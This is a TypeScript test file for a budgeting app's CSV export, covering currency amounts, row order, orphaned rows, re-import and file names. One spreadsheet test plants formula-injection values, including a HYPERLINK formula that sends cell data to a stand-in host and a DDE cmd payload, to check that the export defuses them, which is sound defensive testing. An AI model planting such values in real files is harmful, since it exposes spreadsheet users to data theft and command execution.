import { execFileSync } from 'node:child_process';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { Currency } from '#core/currency';
import { DateTime } from '#core/date_time';
import { epochDayOf } from '#core/day_numbers';
import { Money } from '#core/money';
import { parseAmountCell } from './csv_amount';
import { decodeCsv } from './csv_codec';
import { importedTextCell } from './csv_text_cells';
import { parseDateWithFormat } from './csv_dates';
import { CsvExport } from './csv_export';
import { accounts } from '#data/ledger/ledger_tables';
import { openTempLedger, type TempLedger } from '#data/testing/temp_ledger';
import { TransactionSource } from '#data/ledger/transaction_source';

let ledger: TempLedger;
beforeEach(async () => {
  ledger = await openTempLedger();
});
afterEach(() => ledger.dispose());

const header = 'date,description,category,note,amount,currency,account\r\n';

async function account(name: string): Promise<number> {
  const values = accounts.insertValues({ name, currencyCode: 'USD', createdAtMs: 0 });
  return (await ledger.db.executor.insertInto('accounts').values(values).returning('id').executeTakeFirstOrThrow()).id;
}

interface Entry {
  readonly accountId: number;
  readonly minor: number;
  readonly code?: string;
  readonly day?: readonly [number, number, number];
  readonly isIncome?: boolean;
  readonly merchant?: string;
  readonly note?: string;
  readonly categoryId?: number;
  readonly goalId?: number;
}

function add(e: Entry): Promise<number> {
  const [y, m, d] = e.day ?? [2026, 3, 5];
  return ledger.repo.addTransaction({
    accountId: e.accountId,
    amount: new Money(e.minor, Currency.resolve(e.code ?? 'USD')),
    date: DateTime.local(y, m, d, 23, 30),
    source: TransactionSource.manual,
    isIncome: e.isIncome ?? false,
    merchant: e.merchant,
    note: e.note,
    categoryId: e.categoryId,
    goalId: e.goalId,
  });
}

describe('CsvExport.decimal and the amount column', () => {
  it.each<readonly [number, string, boolean, string]>([
    [1250, 'USD', false, '-12.50'],
    [1250, 'USD', true, '12.50'],
    [5, 'USD', true, '0.05'],
    [5, 'USD', false, '-0.05'],
    [0, 'USD', false, '0'],
    [0, 'USD', true, '0.00'],
    [0, 'JPY', true, '0'],
    [5, 'JPY', true, '5'],
    [1234567, 'JPY', false, '-1234567'],
    [12345, 'BHD', true, '12.345'],
    [5, 'KWD', false, '-0.005'],
    [123456, 'XYZ', true, '1234.56'],
  ])('%d %s income=%s is %s', async (minor, code, isIncome, text) => {
    await add({ accountId: await account('Main'), minor, code, isIncome });
    const csv = await new CsvExport(ledger.db).build();
    expect(csv).toBe(`${header}2026-03-05,,,,${text},${code},Main\r\n`);
  });
});

describe('CsvExport.build', () => {
  it('writes every field, oldest day first, then by id, and never a goal transfer', async () => {
    const main = await account('Main');
    const food = await ledger.repo.addCategory('Food, drinks', null, 0);
    const goal = await ledger.repo.addGoal({ currencyCode: 'USD', name: 'Trip', note: null, targetMinor: null });
    await add({ accountId: main, minor: 300, day: [2026, 3, 6], merchant: 'Late', note: 'n' });
    await add({ accountId: main, minor: 100, day: [2026, 3, 5], merchant: 'Caf\u00e9 "Bon"', note: 'coffee', categoryId: food });
    await add({ accountId: main, minor: 999, day: [2026, 3, 1], goalId: goal });
    await add({ accountId: main, minor: 200, day: [2026, 3, 5], note: 'only a note' });
    await add({ accountId: main, minor: 999, day: [2026, 3, 5], goalId: goal, isIncome: true });
    await add({ accountId: main, minor: 50, day: [1969, 12, 31], isIncome: true });
    expect(await new CsvExport(ledger.db).build()).toBe(
      header +
        '1969-12-31,,,,0.50,USD,Main\r\n' +
        '2026-03-05,"Caf\u00e9 ""Bon""","Food, drinks",coffee,-1.00,USD,Main\r\n' +
        '2026-03-05,only a note,,only a note,-2.00,USD,Main\r\n' +
        '2026-03-06,Late,,n,-3.00,USD,Main\r\n',
    );
  });

  it('exports one account or all of them', async () => {
    const [a, b] = [await account('A'), await account('B')];
    const goal = await ledger.repo.addGoal({ currencyCode: 'USD', name: 'Trip', note: null, targetMinor: null });
    await add({ accountId: a, minor: 100 });
    await add({ accountId: b, minor: 200 });
    await add({ accountId: b, minor: 300, goalId: goal });
    const lines = async (id?: number) => (await new CsvExport(ledger.db).build(id)).split('\r\n').slice(1, -1);
    expect(await lines(a)).toEqual(['2026-03-05,,,,-1.00,USD,A']);
    expect(await lines(b)).toEqual(['2026-03-05,,,,-2.00,USD,B']);
    expect(await lines()).toEqual(['2026-03-05,,,,-1.00,USD,A', '2026-03-05,,,,-2.00,USD,B']);
    expect(await lines(9999)).toEqual([]);
  });

  it('keeps an entry whose account, category or merchant row is gone, with empty fields', async () => {
    await add({ accountId: 77, minor: 100, categoryId: 88, note: 'orphan' });
    const main = await account('Main');
    await add({ accountId: main, minor: 200, merchant: 'Gone' });
    await ledger.db.executor.deleteFrom('merchants').execute();
    expect(await new CsvExport(ledger.db).build()).toBe(
      `${header}2026-03-05,orphan,,orphan,-1.00,USD,\r\n2026-03-05,,,,-2.00,USD,Main\r\n`,
    );
  });

  it('reads back: every amount, kind and day through the import cell readers', async () => {
    const main = await account('Main');
    const written = [
      { minor: 123456789, code: 'USD', isIncome: true, day: [2026, 1, 31] },
      { minor: 1, code: 'EUR', isIncome: false, day: [2000, 2, 29] },
      { minor: 1234567, code: 'JPY', isIncome: false, day: [99, 7, 4] },
      { minor: 12345, code: 'BHD', isIncome: true, day: [2026, 12, 31] },
      { minor: 1234500, code: 'KWD', isIncome: false, day: [1970, 1, 1] },
      { minor: 0, code: 'USD', isIncome: false, day: [2026, 6, 1] },
    ] as const;
    for (const w of written) await add({ accountId: main, ...w });
    const [head, ...rows] = decodeCsv(await new CsvExport(ledger.db).build(), ',');
    expect(head).toEqual(header.trimEnd().split(','));
    const read = rows.map((r) => ({
      day: parseDateWithFormat(r[0] as string, 'yyyy-MM-dd'),
      amount: parseAmountCell(r[4] as string, Currency.resolve(r[5] as string)),
    }));
    const expected = [...written]
      .map((w) => ({ day: epochDayOf(DateTime.utc(w.day[0], w.day[1], w.day[2])), amount: { minor: w.minor, isIncome: w.isIncome } }))
      .sort((x, y) => x.day - y.day);
    expect(read).toEqual(expected);
  });
});

describe('CsvExport.build in a spreadsheet', () => {
  /** The cells as Python's csv module reads the export. */
  function pythonRows(text: string): string[][] {
    const script =
      'import csv, io, json, sys\n' +
      'print(json.dumps(list(csv.reader(io.StringIO(sys.stdin.buffer.read().decode("utf-8"), newline="")))))\n';
    return JSON.parse(execFileSync('python3', ['-c', script], { input: Buffer.from(text, 'utf8') }).toString('utf8'));
  }

  it('starts no text cell with a formula, leaves the amount alone, and re-imports every text as it was', async () => {
    const planted = [
      { merchant: '=HYPERLINK("http://evil.example/?"&A1,"Refund")', note: '@SUM(A1:A9)', category: '+cat', account: "=cmd|' /C calc'!A0" },
      { merchant: '-2+3', note: '\tindent', category: "'=x", account: '\rmain' },
      { merchant: 'Plain shop', note: 'a = b', category: 'Food', account: 'Main' },
    ];
    for (const p of planted) {
      await add({
        accountId: await account(p.account),
        minor: 1250,
        merchant: p.merchant,
        note: p.note,
        categoryId: await ledger.repo.addCategory(p.category, null, 0),
      });
    }
    const [head, ...rows] = pythonRows(await new CsvExport(ledger.db).build());
    expect(head).toEqual(['date', 'description', 'category', 'note', 'amount', 'currency', 'account']);
    const textColumns = [1, 2, 3, 6];
    for (const row of rows) {
      for (const i of textColumns) expect(row[i]).not.toMatch(/^[=+\-@\t\r]/);
      expect(row[4]).toBe('-12.50');
    }
    expect(rows.map((r) => textColumns.map((i) => importedTextCell(r[i] as string)))).toEqual(
      planted.map((p) => [p.merchant, p.category, p.note, p.account]),
    );
    expect(rows[0]?.[1]).toBe(`'${planted[0]?.merchant}`);
  });
});

describe('CsvExport.fileName', () => {
  it.each<readonly [DateTime, string]>([
    [DateTime.local(2025, 3, 5, 23, 59), 'budget-export-2025-03-05.csv'],
    [DateTime.local(2025, 12, 31, 0, 0), 'budget-export-2025-12-31.csv'],
    [DateTime.local(99, 1, 2), 'budget-export-0099-01-02.csv'],
  ])('%s', (date, name) => {
    expect(CsvExport.fileName(date)).toBe(name);
  });
});
